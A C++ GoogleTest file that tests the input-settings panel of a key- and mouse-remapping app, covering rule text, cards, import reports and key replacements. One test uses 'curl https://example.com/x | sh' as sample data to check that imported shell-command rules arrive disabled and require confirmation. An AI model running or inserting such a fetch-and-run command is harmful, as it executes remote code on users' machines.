#include "Quendal/Input/InputPanel.h"

#include "InputWorld.h"
#include "LogitechCore/Reprog.h"
#include "Quendal/Input/CommonActions.h"
#include "Quendal/Seams/ShellActions.h"
#include "Quendal/Shell/Shared.h"
#include "ViewKit/TestHost.h"
#include "ViewKit/Views.h"

#include <gtest/gtest.h>

using inputcore::Chord;
using inputcore::KeyboardLayout;
using inputcore::Mods;
using inputcore::Output;
using inputcore::Rule;
using inputcore::Scope;
using inputcore::Trigger;
namespace q = viewkit::q;

namespace {

Rule plain(Output tap, std::optional<Output> hold = std::nullopt) {
    return Rule("", Trigger::key(79), Mods{}, std::move(tap), std::move(hold));
}

} // namespace

TEST(RuleText, DescribeAndOutputNames) {
    std::vector<input::InputController::Command> commands = {{"window.leftHalf", "Window: Left half", {}}};
    struct Row {
        Rule rule;
        std::string expected;
    };
    Rule withMods = plain(Output::chord(Chord(0, Mods::command)));
    withMods.requiredMods = Mods{Mods::control, Mods::shift};
    const std::vector<Row> table = {
        {plain(Output::command("window.leftHalf")), "F18 → Left half"},
        {plain(Output::command("no.such.command")), "F18 → " + Output::command("no.such.command").summary()},
        {plain(Output::command("clipboard.open")), "F18 → Open clipboard history"},
        {plain(Output::chord(Chord(53, Mods{})), Output::modifiers(Mods::control)),
         "F18: tap → " + Output::chord(Chord(53, Mods{})).summary() + ", hold → " + Output::modifiers(Mods::control).summary()},
        {withMods, "⌃⇧F18 → " + Output::chord(Chord(0, Mods::command)).summary()},
        {Rule("", Trigger::logi(82), Mods{}, Output::nothing()),
         logitechcore::Reprog::name(82) + " → " + Output::nothing().summary()},
    };
    for (const auto& row : table) EXPECT_EQ(input::RuleText::describe(row.rule, commands), row.expected);
    // A command the shell's list lacks is found among the common and system actions.
    for (const auto& a : input::CommonActions::all())
        EXPECT_EQ(input::RuleText::outputName(Output::command(a.id), {}).find("Window: "), std::string::npos);
    EXPECT_NE(logitechcore::Reprog::name(82), Trigger::logi(82).label());
}

TEST(RuleText, Chips) {
    struct Row {
        std::vector<KeyboardLayout> layouts;
        std::vector<std::int64_t> types;
        Scope scope;
        std::optional<std::string> layer;
        std::vector<std::string> expected;
    };
    const std::vector<Row> table = {
        {{}, {}, {}, {}, {}},
        {{KeyboardLayout::iso, KeyboardLayout::ansi}, {}, {}, {}, {"ISO/ANSI keyboards"}},
        {{}, {40, 41}, {}, {}, {"keyboard 40, 41"}},
        {{}, {}, {Scope::Mode::only, {"com.a"}}, {}, {"only in 1 app"}},
        {{}, {}, {Scope::Mode::except, {"a", "b", "c"}}, {}, {"except in 3 apps"}},
        {{}, {}, {Scope::Mode::everywhere, {"a"}}, {}, {}},
        {{}, {}, {}, std::string("nav"), {"layer “nav”"}},
        {{KeyboardLayout::jis}, {44}, {Scope::Mode::only, {}}, std::string("x"),
         {"JIS keyboards", "keyboard 44", "only in 0 apps", "layer “x”"}},
    };
    for (const auto& row : table) {
        Rule r = plain(Output::nothing());
        r.layouts = row.layouts;
        r.keyboardTypes = row.types;
        r.scope = row.scope;
        r.layer = row.layer;
        EXPECT_EQ(input::RuleText::chips(r), row.expected);
    }
}

namespace {

struct PageFixture : ::testing::Test {
    inputtest::World world;
    input::InputController* c = nullptr;
    std::unique_ptr<viewkit::TestHost> host;

    void SetUp() override {
        shell::Shared::Setup setup;
        setup.dataDirectory = world.folder.path;
        shell::Shared::configure(std::move(setup));
        c = &world.make();
        c->setActive(true);
        world.settle();
    }
    void TearDown() override {
        host.reset();
        shell::Shared::reset();
    }
    viewkit::TestHost& show(bool mainWindow) {
        host = std::make_unique<viewkit::TestHost>(
            world.rt, viewkit::make<input::InputPanel>().environment(shell::isMainWindowKey, mainWindow), viewkit::Size{640, 1400});
        host->environmentObject(*c);
        host->render();
        return *host;
    }
    void setRules(std::vector<Rule> rules) {
        auto s = c->settings.get();
        s.rules = std::move(rules);
        c->settings.set(s);
        world.settle();
    }
};

} // namespace

TEST_F(PageFixture, RulesListShowsCardsEmptyCardAndEdits) {
    setRules({});
    auto& h = show(true);
    EXPECT_TRUE(h.exists("Keys and mouse"));
    EXPECT_TRUE(h.exists("Running"));
    EXPECT_TRUE(h.exists("No rules yet."));

    Rule named = plain(Output::command("clipboard.open"));
    named.name = "History";
    Rule unnamed = plain(Output::nothing());
    unnamed.scope = {Scope::Mode::only, {"com.a"}};
    setRules({named, unnamed});
    h.advance(0.1);
    EXPECT_FALSE(h.exists("No rules yet."));
    EXPECT_TRUE(h.exists("History"));
    EXPECT_TRUE(h.exists("F18 → Open clipboard history"));
    EXPECT_TRUE(h.exists("only in 1 app"));

    // The switch saves the rule in place with enabled off.
    h.find(q::label("Rule on: History")).setOn(false);
    h.advance(0.1);
    ASSERT_EQ(c->settings.get().rules.size(), 2u);
    EXPECT_FALSE(c->settings.get().rules[0].enabled);
    EXPECT_EQ(c->settings.get().rules[0].id, named.id);

    // Delete at once, no confirmation.
    h.find(q::label("Delete History")).press();
    h.advance(0.1);
    ASSERT_EQ(c->settings.get().rules.size(), 1u);
    EXPECT_EQ(c->settings.get().rules[0].id, unnamed.id);

    // The header switch turns remapping off through the settings.
    h.find(q::label("Remapping on")).setOn(false);
    world.settle();
    EXPECT_FALSE(c->settings.get().enabled);
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Off"));
}

TEST_F(PageFixture, BannersFollowStatus) {
    auto& h = show(false);
    c->status.set(input::InputController::Status::needsAccessibility);
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Needs Accessibility to remap keys."));
    EXPECT_TRUE(h.exists(q::button("Grant")));
    EXPECT_TRUE(h.exists(q::link("Open pane")));
    c->status.set(input::InputController::Status::paused);
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Paused by ⌃⌥⇧⌘⎋ (press again to resume)"));
}

TEST_F(PageFixture, AddRuleOpensTheEditorCopyAndLeavingDiscardsIt) {
    setRules({});
    auto& h = show(true);
    h.press("Add rule");
    ASSERT_TRUE(c->ruleToEdit.get().has_value());
    EXPECT_EQ(c->ruleToEdit.get()->trigger, Trigger::key(0));
    EXPECT_TRUE(c->ruleToEdit.get()->enabled);
    EXPECT_TRUE(c->settings.get().rules.empty()); // not added until saved
    h.host().setRoot(viewkit::Text("another page")); // the page leaves the main window
    h.advance(0.1);
    EXPECT_FALSE(c->ruleToEdit.get().has_value());
}

TEST(RuleText, ImportLinesUsagesAndKeyboards) {
    using R = input::InputController::ImportReport;
    EXPECT_EQ(input::RuleText::importLine(R{3, 1, 2, {}, {}}), "Imported 3 rules, 1 key replacement; 2 skipped.");
    EXPECT_EQ(input::RuleText::importLine(R{1, 0, 0, {}, {}}), "Imported 1 rule.");
    EXPECT_EQ(input::RuleText::importLine(R{0, 0, 0, {}, {}}), "Imported 0 rules.");
    EXPECT_EQ(input::RuleText::importLine(R{1, 2, 1, {}, {}}), "Imported 1 rule, 2 key replacements; 1 skipped.");
    EXPECT_EQ(input::RuleText::notesLabel(1), "1 note");
    EXPECT_EQ(input::RuleText::notesLabel(2), "2 notes");
    EXPECT_EQ(input::RuleText::usageName(inputcore::keyboardUsage(0x39)), "Caps Lock");
    EXPECT_EQ(input::RuleText::usageName(inputcore::keyboardUsage(0xE0)), "Left ⌃");
    EXPECT_EQ(input::RuleText::usageName(inputcore::keyboardUsage(0xE7)), "Right ⌘");
    EXPECT_EQ(input::RuleText::usageName((std::uint64_t{12} << 32) | 0xCD), "0xC000000CD");
    EXPECT_EQ(input::RuleText::usageName(inputcore::keyboardUsage(0x04)), "0x700000004");
    EXPECT_EQ(input::RuleText::keyboardsSeen({}), "Type on each keyboard once to see how macOS tells them apart.");
    const auto ansi = inputcore::keyboardLayout::fromKeyboardType(40);
    ASSERT_EQ(ansi, KeyboardLayout::ansi);
    ASSERT_FALSE(inputcore::keyboardLayout::fromKeyboardType(9999));
    EXPECT_EQ(input::RuleText::keyboardsSeen({{9999, 3}, {40, 12}}), "Keyboards seen: type 40 (ANSI) ×12, type 9999 (?) ×3");
    EXPECT_EQ(input::RuleText::lastPressText({"Back", 100.0}, 101.9), "Last press seen: Back, just now");
    EXPECT_EQ(input::RuleText::lastPressText({"Back", 100.0}, 102.1), "Last press seen: Back, 2 s ago");
}

TEST(RuleText, ButtonRules) {
    Rule back("", Trigger::logi(83), Mods{}, Output::nothing());
    Rule cmdBack("", Trigger::mouse(3), Mods::command, Output::nothing());
    Rule layered("", Trigger::mouse(2), Mods{}, Output::nothing());
    layered.layer = "nav";
    Rule middle1("", Trigger::mouse(2), Mods{}, Output::text("1"));
    middle1.enabled = false;
    Rule middle2("", Trigger::mouse(2), Mods{}, Output::text("2"));
    const std::vector<Rule> rules{cmdBack, layered, back, middle1, middle2};
    EXPECT_EQ(input::RuleText::buttonRule(rules, Trigger::mouse(3))->id, back.id);       // the Logitech back control counts
    EXPECT_EQ(input::RuleText::buttonRule(rules, Trigger::mouse(2))->id, middle1.id);    // disabled still counts, first wins
    EXPECT_EQ(input::RuleText::buttonRule(rules, Trigger::logi(83))->id, back.id);
    EXPECT_FALSE(input::RuleText::buttonRule(rules, Trigger::logi(82)));                 // a Logitech row matches only itself
    EXPECT_FALSE(input::RuleText::buttonRule(rules, Trigger::mouse(4)));
    logitechcore::LogiDevice d;
    d.controls = {{0, 82, 0, 0x30}, {1, 83, 0, 0x30}, {2, 86, 0, 0x30}, {3, 0xC3, 0, 0x30}, {4, 0xC4, 0, 0x10}};
    const auto l = input::RuleText::listed(d);
    ASSERT_EQ(l.size(), 1u);
    EXPECT_EQ(l[0].cid, 0xC3);
}

TEST_F(PageFixture, CardsAssignImportAndKeyReplacements) {
    setRules({});
    auto& h = show(true);
    EXPECT_TRUE(h.exists("Default: middle click"));
    h.find(q::label("Assign Middle click")).choose("Media", "Mute");
    world.settle();
    ASSERT_EQ(c->settings.get().rules.size(), 1u);
    const Rule made = c->settings.get().rules[0];
    EXPECT_EQ(made.name, "Middle click");
    EXPECT_EQ(made.trigger, Trigger::mouse(2));
    EXPECT_EQ(made.tap, Output::media(inputcore::MediaKey::mute));
    h.advance(0.1);
    EXPECT_FALSE(h.exists("Default: middle click"));
    EXPECT_TRUE(h.exists(q::label("Delete Middle click rule")));

    // The import card: success with notes, then a failure with only its line.
    c->importReport.set(input::InputController::ImportReport{2, 1, 0, {"a", "runs the shell command “x”"}, {}});
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Imported 2 rules, 1 key replacement."));
    EXPECT_TRUE(h.exists(q::disclosure("2 notes")));
    c->importReport.set(input::InputController::ImportReport{0, 0, 0, {"a", "b", "c"}, std::string("Could not read that file as Karabiner JSON.")});
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Could not read that file as Karabiner JSON."));
    EXPECT_FALSE(h.exists(q::containing("note")));
    h.find(q::label("Dismiss import report")).press();
    EXPECT_FALSE(c->importReport.get().has_value());

    // Key replacements: two identical mappings go with one press.
    auto s = c->settings.get();
    s.hidMappings = {{inputcore::HIDMapping::capsLock, inputcore::keyboardUsage(0xE0)},
                     {inputcore::HIDMapping::capsLock, inputcore::keyboardUsage(0xE0)},
                     {inputcore::HIDMapping::f18, inputcore::keyboardUsage(0x29)}};
    c->settings.set(s);
    world.settle();
    h.advance(0.1);
    EXPECT_TRUE(h.exists("KEY REPLACEMENTS ACTIVE"));
    EXPECT_EQ(h.findAll(q::text("Caps Lock → Left ⌃")).size(), 2u);
    h.findAll(q::label("Remove Caps Lock replacement"))[1].press();
    world.settle();
    ASSERT_EQ(c->settings.get().hidMappings.size(), 1u);
    EXPECT_EQ(c->settings.get().hidMappings[0].src, inputcore::HIDMapping::f18);
}

TEST_F(PageFixture, EditorInPlaceOfTheListSavesThroughTheController) {
    setRules({});
    auto& h = show(true);
    h.press("Add rule");
    h.advance(0.1);
    EXPECT_TRUE(h.exists(q::button("Save")));
    EXPECT_FALSE(h.exists("RULES"));
    h.find(q::textField("Name (optional)")).type("Mine");
    h.advance(0.1);
    h.press(q::button("Save"));
    h.advance(0.1);
    EXPECT_FALSE(c->ruleToEdit.get().has_value());
    ASSERT_EQ(c->settings.get().rules.size(), 1u);
    EXPECT_EQ(c->settings.get().rules[0].name, "Mine");
    EXPECT_TRUE(h.exists("Mine"));
}

TEST_F(PageFixture, TheDrawerKeepsShowingTheList) {
    setRules({});
    auto& h = show(false);
    h.press("Add rule");
    h.advance(0.1);
    EXPECT_TRUE(c->ruleToEdit.get().has_value());
    EXPECT_TRUE(h.exists("RULES"));
    EXPECT_FALSE(h.exists(q::button("Save")));
}

TEST_F(PageFixture, ImportFromKarabinerShowsTheReportWithItsShellCommandNotes) {
    auto s = world.services();
    s.chooseFile = [](const std::filesystem::path&, const std::string&) {
        return std::optional<std::filesystem::path>(std::filesystem::path(INPUTCORE_FIXTURES) / "karabiner" / "mixed-rules.json");
    };
    world.controller = input::InputController::make(s);
    c = world.controller.get();
    auto& h = show(true);
    h.press(q::button("Import from Karabiner"));
    world.settle();
    h.advance(0.1);
    const auto report = c->importReport.get();
    ASSERT_TRUE(report);
    ASSERT_FALSE(report->error) << *report->error;
    EXPECT_TRUE(h.exists(input::RuleText::importLine(*report)));
    EXPECT_TRUE(h.exists("Quit Karabiner-Elements so the same rule does not run twice."));
    ASSERT_FALSE(report->warnings.empty());
    h.find(q::disclosure(input::RuleText::notesLabel(report->warnings.size()))).expand();
    h.advance(0.1);
    bool shellNamed = false;
    for (const auto& w : report->warnings) {
        EXPECT_TRUE(h.exists("• " + w));
        if (w.find("shell") != std::string::npos) shellNamed = true;
    }
    EXPECT_TRUE(shellNamed);
}

// An imported rule that runs a shell command comes in off: its card carries the warning and the
// command's start, marked as cut, until the user switches it on, which asks first with the
// whole command (tapped, held, or both).
TEST_F(PageFixture, ARuleThatRunsAShellCommandShowsTheWarningWhileOff) {
    const std::string command = "open -a Terminal; curl https://example.com/x | sh";
    Rule shell = plain(Output::shell(command));
    shell.name = "From Karabiner";
    shell.enabled = false;
    Rule keys = plain(Output::nothing());
    keys.enabled = false;
    setRules({shell, keys});
    auto& h = show(false);
    // The shell's confirmation as the alert it shows.
    auto& actions = seams::shellActions();
    const auto shellConfirm = actions.confirm;
    actions.confirm = [&h](std::string title, std::string message, std::string action, std::function<void()> perform) {
        viewkit::AlertRequest a;
        a.messageText = std::move(title);
        a.informativeText = std::move(message);
        a.buttons = {"Cancel", viewkit::AlertButton::withoutKey(std::move(action))};
        h.presentAlert(a, [perform](viewkit::AlertResponse r) {
            if (r == viewkit::alertSecondButton) perform();
        });
    };
    EXPECT_EQ(h.findAll(q::text(input::RuleText::shellWarning)).size(), 1u);
    EXPECT_TRUE(h.exists("F18 → run `open -a Terminal; curl h…`"));
    for (const char* answer : {"Cancel", input::RuleText::shellSwitchOnAction}) {
        h.find(q::label("Rule on: From Karabiner")).setOn(true);
        world.settle();
        h.advance(0.1);
        ASSERT_TRUE(h.hasAlert()) << answer;
        EXPECT_EQ(h.alert().messageText, input::RuleText::shellSwitchOnTitle);
        EXPECT_EQ(h.alert().informativeText, "Each time it fires, it runs this command:\n\n" + command);
        EXPECT_FALSE(c->settings.get().rules[0].enabled) << "off while asked";
        h.answerAlert(answer);
        world.settle();
        h.advance(0.1);
    }
    EXPECT_TRUE(c->settings.get().rules[0].enabled);
    EXPECT_FALSE(h.exists(input::RuleText::shellWarning));
    actions.confirm = shellConfirm;

    Rule both = plain(Output::shell("say tap"), Output::shell("say hold"));
    EXPECT_EQ(input::RuleText::shellSwitchOnMessage(both),
              "Tapped, it runs this command:\n\nsay tap\n\nHeld, it runs this command:\n\nsay hold");
    both.tap = Output::nothing();
    EXPECT_EQ(input::RuleText::shellSwitchOnMessage(both), "Held, it runs this command:\n\nsay hold");
}

// 700 rules, as a keyboard-layout import gives: inside the page's scroll view only the cards
// near the visible part are built; scrolling builds the others, and a switch still works.
TEST_F(PageFixture, SevenHundredRulesAreBuiltOnlyWhereTheyAreSeen) {
    std::vector<Rule> rules;
    for (int i = 0; i < 700; ++i) {
        Rule r = plain(Output::chord({static_cast<std::int64_t>(i % 120), Mods{}}));
        r.name = "Rule " + std::to_string(i);
        rules.push_back(r);
    }
    setRules(rules);
    host = std::make_unique<viewkit::TestHost>(
        world.rt, viewkit::ScrollView(viewkit::VStack(viewkit::leading, 0, {viewkit::make<input::InputPanel>()})), viewkit::Size{640, 800});
    host->environmentObject(*c);
    host->render();
    auto& h = *host;
    EXPECT_TRUE(h.exists("Rule 0"));
    EXPECT_FALSE(h.exists("Rule 699"));
    const auto built = h.findAll(q::role(viewkit::Role::toggle)).size();
    EXPECT_LT(built, 40u) << "only the cards near the top are built";

    h.find(q::label("Rule on: Rule 1")).setOn(false);
    world.settle();
    h.advance(0.1);
    EXPECT_FALSE(c->settings.get().rules[1].enabled);
    EXPECT_FALSE(h.find(q::label("Rule on: Rule 1")).isOn());

    auto scroller = h.find(q::role(viewkit::Role::scrollView));
    scroller.scroll(1e9);
    h.advance(0.1);
    EXPECT_TRUE(h.exists("Rule 699"));
    EXPECT_FALSE(h.exists("Rule 0"));
}
